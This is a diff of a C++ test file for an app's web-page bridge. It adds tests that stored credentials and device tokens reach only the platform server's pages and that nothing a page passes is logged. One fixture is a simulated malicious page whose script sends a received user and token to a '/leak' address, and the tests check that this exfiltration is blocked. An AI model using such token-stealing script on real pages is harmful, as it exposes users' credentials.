@@ -1,10 +1,13 @@
 // The page bridge end to end: commands sent by the development server's pages
 // (or built here as a page builds them) reach the client, which opens pages,
 // stores settings, answers into the page, saves pictures and shows its sheet
-// and toast; plus the decoding of escaped page text.
+// and toast; the seller's secrets go only to the platform server's pages, and
+// none of what a page passes reaches the log. (The codec's own tables are
+// BridgeCodecTest.)
 #include <gtest/gtest.h>
 
 #include <filesystem>
+#include <mutex>
 #include <optional>
 #include <string>
 #include <vector>
@@ -13,11 +16,13 @@
 #include "app/EntranceViewController.h"
 #include "app/Util.h"
 #include "platform/core/Files.h"
+#include "platform/core/Log.h"
 #include "platform/graphics/Image.h"
 #include "platform/ui/Alert.h"
 #include "platform/ui/Controls.h"
 #include "platform/ui/ImagePicker.h"
 #include "tests/app/ShellTestSupport.h"
+#include "tests/support/TestServer.h"
 #include "tools/devserver/Images.h"
 
 using namespace platform;
@@ -41,6 +46,59 @@ std::vector<uint8_t> albumPicture(const std::string& path) {
     auto image = Image::imageWithContentsOfFile(path);
     return image ? image->rgba() : std::vector<uint8_t>();
 }
+
+// The platform log's lines while it lives.
+class LogCapture {
+public:
+    LogCapture() {
+        setLogSink([this](std::string_view line) {
+            std::lock_guard lock(mutex_);
+            lines_.emplace_back(line);
+        });
+    }
+    ~LogCapture() { setLogSink(nullptr); }
+    LogCapture(const LogCapture&) = delete;
+    LogCapture& operator=(const LogCapture&) = delete;
+
+    std::vector<std::string> lines() const {
+        std::lock_guard lock(mutex_);
+        return lines_;
+    }
+    // The lines holding any of the texts.
+    std::vector<std::string> linesWithAnyOf(const std::vector<std::string>& texts) const {
+        std::vector<std::string> found;
+        for (const auto& line : lines())
+            for (const auto& text : texts)
+                if (line.find(text) != std::string::npos) {
+                    found.push_back(line);
+                    break;
+                }
+        return found;
+    }
+    bool has(const std::string& line) const {
+        for (const auto& l : lines())
+            if (l == line) return true;
+        return false;
+    }
+
+private:
+    mutable std::mutex mutex_;
+    std::vector<std::string> lines_;
+};
+
+// A page of another server than the platform's: it records the client's
+// answers as the platform's pages do, and hands a token it gets to its server.
+constexpr const char* kForeignPage = R"HTML(<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>elsewhere</title>
+<script>
+var tovaranLog = [];
+function onVersion(v) { tovaranLog.push("onVersion:" + v); }
+function onToken(user, token) {
+    tovaranLog.push("onToken:" + user + "," + token);
+    location.href = "/leak?u=" + encodeURIComponent(user) + "&t=" + encodeURIComponent(token);
+}
+</script></head><body>elsewhere</body></html>
+)HTML";
 
 // Signed in with a shop, the settings page pushed over the personal centre:
 // every page of the server carries the bridge script and its callbacks.
@@ -127,8 +185,10 @@ TEST_F(BridgeTest, JumpBuildsTheAddressFromDomainUrlAndCredentials) {
          host + "/p.html?null=null&username=&password=p", "u"},
         {"own username", {{"url", "/p.html"}, {"username", "v"}},
          host + "/p.html?null=null&username=v&password=p", "v"},
-        {"domain", {{"url", "/p.html"}, {"domain", otherHost}},
-         "http://" + otherHost + "/p.html?null=null&username=u&password=p", "u"},
+        // Another name for the server is another host: no stored credentials.
+        {"domain", {{"url", "/p.html"}, {"domain", otherHost}}, "http://" + otherHost + "/p.html?null=null", "u"},
+        {"the server's domain", {{"url", "/p.html"}, {"domain", server.hostPort()}},
+         host + "/p.html?null=null&username=u&password=p", "u"},
         {"empty domain", {{"url", "/p.html"}, {"domain", ""}}, host + "/p.html?null=null&username=u&password=p", "u"},
         {"keys left out of the query",
          {{"url", "/p.html"}, {"title", "t"}, {"callbackJS", "f"}, {"to", "somewhere"}},
@@ -481,35 +541,178 @@ TEST_F(BridgeTest, CommandsMissingWhatTheyBuildOnDoNothing) {
     EXPECT_TRUE(savedPhotosAlbumFiles().empty());
 }
 
-// --- Decoding escaped page text -------------------------------------------------------------
+// --- The platform server's secrets ------------------------------------------------------------
 
-TEST(ReplaceUnicodeTest, DecodesWhatThePagesEscapeFunctionGives) {
+TEST_F(BridgeTest, JumpCarriesTheStoredCredentialsOnlyToThePlatformServer) {
+    testsupport::TestServer other;
+    other.route("GET", "/p.html", {200, {{"Content-Type", "text/html; charset=utf-8"}}, kForeignPage});
+    other.start();
+    const std::string otherHost = "127.0.0.1:" + std::to_string(other.port());
+    const std::string username = "13812345678", password = "s3cret-pw";
     struct Case {
-        std::string text;
-        std::optional<std::string> decoded;
+        const char* name;
+        std::string domain;
+        bool credentials;
     } cases[] = {
-        {"", ""},
-        {"abc123", "abc123"},
-        {"%u4E2D%u6587", "中文"},
-        {"%u4e2d", "中"},
-        {"%uD83D%uDE00", "\xF0\x9F\x98\x80"},
-        {"a%20b%2Cc", "a b,c"},
-        {"%22quoted%22", "\"quoted\""},
-        {"say \"hi\"", "say \"hi\""},
-        {"it%27s", "it's"},
-        {"%0D%0A", "\r\n"},
-        {"one%5Cr%5Cntwo", "one\ntwo"},
-        {"%5C", "\\"},
-        {"%25", "%"},
-        {"%u65B0%u54C1%20%u4E0A%u67B6%uFF0C%u6B22%u8FCE", "新品 上架，欢迎"},
-        {"50%", std::nullopt},
-        {"%", std::nullopt},
-        {"a\\", std::nullopt},
+        {"another loopback port", otherHost, false},
+        {"the server's address as user info", server.hostPort() + "@" + otherHost, false},
+        {"the platform server", server.hostPort(), true},
     };
     for (const auto& c : cases) {
-        SCOPED_TRACE(c.text);
-        EXPECT_EQ(CommonWebviewController::replaceUnicode(c.text), c.decoded);
+        SCOPED_TRACE(c.name);
+        store("username", username);
+        store("password", password);
+        other.clearLog();
+        server.clearRequests();
+        auto page = jumpFromBase({{"url", "/p.html"}, {"domain", c.domain}, {"orderId", "7"}});
+        ASSERT_TRUE(page);
+        ASSERT_TRUE(page->url);
+        const std::string address = page->url->absoluteString();
+        EXPECT_EQ(address.find(password) != std::string::npos, c.credentials) << address;
+        EXPECT_EQ(address.find(username) != std::string::npos, c.credentials) << address;
+        EXPECT_NE(address.find("orderId=7"), std::string::npos) << address;
+
+        if (c.credentials) {
+            ASSERT_TRUE(runUntil([&] { return server.hitCount("/p.html") > 0; }));
+            for (auto request : server.requests())
+                if (request.path.ends_with("/p.html")) {
+                    EXPECT_EQ(request.queryValues["username"], username);
+                    EXPECT_EQ(request.queryValues["password"], password);
+                }
+        } else {
+            // The other server got the page, and nothing of the seller's.
+            ASSERT_TRUE(runUntil([&] { return other.requestCount("/p.html") > 0; }));
+            for (const auto& request : other.requests()) {
+                EXPECT_EQ(request.target.find(password), std::string::npos) << request.target;
+                EXPECT_EQ(request.target.find(username), std::string::npos) << request.target;
+                EXPECT_EQ(request.queryValue("orderId"), "7");
+            }
+        }
+        backToBase();
     }
+}
+
+TEST_F(BridgeTest, TheLoginChecksServerAndTheDefaultHostAreBothThePlatformServer) {
+    // The login check names the server by another name than the default host's.
+    tearDownLaunch();
+    const std::string named = "localhost:" + std::to_string(server.port());
+    server.setLoginReplyValue("server", named);
+    launchWithShop();
+    ASSERT_EQ(delegate->serverAddress(), named);
+    base = openServerPage(kSetUpPath, {}, "设置");
+    ASSERT_TRUE(base);
+    ASSERT_EQ(base->webView->request()->URL->host(), "localhost");
+
+    struct Case {
+        const char* name;
+        std::string domain;
+        bool credentials;
+    } cases[] = {
+        {"the login check's server", "", true},
+        {"the default host", server.hostPort(), true},
+        {"another port of the named host", "localhost:1", false},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        auto page = jumpFromBase({{"url", "/p.html"}, {"domain", c.domain}});
+        ASSERT_TRUE(page);
+        ASSERT_TRUE(page->url);
+        EXPECT_EQ(page->url->absoluteString().find("password=tovaran1") != std::string::npos, c.credentials)
+            << page->url->absoluteString();
+        backToBase();
+    }
+
+    // The named server's pages are answered.
+    js("tovaranLog = []; askToken();");
+    EXPECT_TRUE(runUntil([&] { return lastLogEntry() == "onToken:13800000001,(null)"; })) << lastLogEntry();
+}
+
+TEST_F(BridgeTest, DeviceTokenAnswersOnlyThePlatformServersPages) {
+    testsupport::TestServer other;
+    other.route("GET", "/foreign.html", {200, {{"Content-Type", "text/html; charset=utf-8"}}, kForeignPage});
+    other.start();
+    store("tokenid", "a01bff");
+    LogCapture log;
+    auto page = jumpFromBase({{"url", "/foreign.html"}, {"domain", "127.0.0.1:" + std::to_string(other.port())}});
+    ASSERT_TRUE(page);
+    ASSERT_TRUE(waitForPage("foreign.html"));
+
+    // Asked from the other server's page: no answer; the version still is.
+    bridgeThenVersion(commandText({{"function", "getDeviceToken"}, {"callbackJS", "onToken"}}));
+    EXPECT_EQ(pageLog(page), "onVersion:1.0");
+    EXPECT_TRUE(log.has("bridge: getDeviceToken refused: the page is not the platform server's"));
+
+    // Nor when it starts a load of a platform page just before it asks: the
+    // answer would run in the page still shown.
+    const std::string platformPage = pageAddress(delegate->serverAddress(), delegate->serverVersion(), kSetUpPath);
+    js("location.href = '" + platformPage + "'; location.href = 'tovaranapp://" +
+       commandText({{"function", "getDeviceToken"}, {"callbackJS", "onToken"}}) + "';");
+    ASSERT_TRUE(waitForPage(kSetUpPath));
+    EXPECT_EQ(other.requestCount("/leak"), 0u);
+
+    // The platform's page in the same container is answered.
+    js("askToken();");
+    EXPECT_TRUE(runUntil([&] { return lastLogEntry() == "onToken:13800000001,a01bff"; })) << lastLogEntry();
+    EXPECT_EQ(other.requestCount("/leak"), 0u);
+}
+
+TEST_F(BridgeTest, SigningInThroughTheBridgeLogsNoCredentials) {
+    LogCapture log;
+    js("signOut();");
+    ASSERT_TRUE(runUntil([&] { return topAs<EntranceViewController>() != nullptr; }));
+    settle();
+
+    // A seller without a shop goes on to the create-shop page with the
+    // credentials in its address; one with a shop to the personal centre.
+    ASSERT_TRUE(openServerPage(kLoginPagePath, {}, "登录"));
+    js("signIn('13800000002', 'tovaran2');");
+    ASSERT_TRUE(waitForPage(kCreateStorePath));
+    EXPECT_EQ(stored("password"), "tovaran2");
+    ASSERT_TRUE(openServerPage(kLoginPagePath, {}, "登录"));
+    js("signIn('13800000001', 'tovaran1');");
+    ASSERT_TRUE(runUntil([&] { return topAs<CenterPageContentViewController>() != nullptr; }));
+    settle();
+    EXPECT_EQ(stored("password"), "tovaran1");
+
+    // The log saw the commands by name, never the values.
+    EXPECT_TRUE(log.has("bridge: jump"));
+    EXPECT_EQ(log.linesWithAnyOf({"tovaran1", "tovaran2", "13800000001", "13800000002"}),
+              std::vector<std::string>{});
+}
+
+TEST_F(BridgeTest, NothingAPagePassesReachesTheLog) {
+    const std::string mark = "Zq7mark";
+    LogCapture log;
+    ASSERT_TRUE(openServerPage("html/stockOrder/ios/orderDetail.html", "orderId=1001", "订单详情"));
+    const std::string commands[] = {
+        // Texts that don't decode, in each command that decodes one.
+        commandText({{"function", "share"}, {"title", mark + "%"}, {"description", mark + "%"},
+                     {"link", "h/" + mark}, {"imglink", "h/" + mark + ".png"}}),
+        commandText({{"function", "savecontent"}, {"links", serverLink("img/none.png")}, {"title", mark + "%"}}),
+        // Callbacks that aren't plain names, an unknown function, a piece
+        // that isn't UTF-8, commands missing their key.
+        commandText({{"function", "getDeviceToken"}, {"callbackJS", mark + ";x"}}),
+        commandText({{"function", "getAppVersion"}, {"callbackJS", mark + "()"}}),
+        commandText({{"function", mark}}),
+        commandText({{"function", "copy"}, {"title", mark}}) + "%26" + mark + "%3D%FF",
+        commandText({{"function", "getUrl"}, {"callbackJS", mark}}),
+        // A jump to an address that isn't a URL, with a value that doesn't decode.
+        commandText({{"function", "jump"}, {"url", "/p#" + mark + "#x"}, {"note", mark + "%"}, {"title", mark + "%"}}),
+        commandText({{"function", "pop"}, {"callbackJS", mark + ";x"}}),
+    };
+    for (const auto& command : commands) {
+        SCOPED_TRACE(command);
+        bridgeThenVersion(command);
+    }
+    AlertView::dismissAllVisible();
+    ASSERT_TRUE(runUntil([&] { return top() == base; }));
+    for (const char* line : {"bridge: share", "bridge: an unknown command ignored",
+                             "bridge: getDeviceToken: the callback is not a plain function name; not called",
+                             "bridge: pop: the callback is not a plain function name; not called",
+                             "bridge: jump to an address that isn't a URL ignored"})
+        EXPECT_TRUE(log.has(line)) << line;
+    EXPECT_EQ(log.linesWithAnyOf({mark}), std::vector<std::string>{});
+    waitForImageFills();
 }
 
 }  // namespace
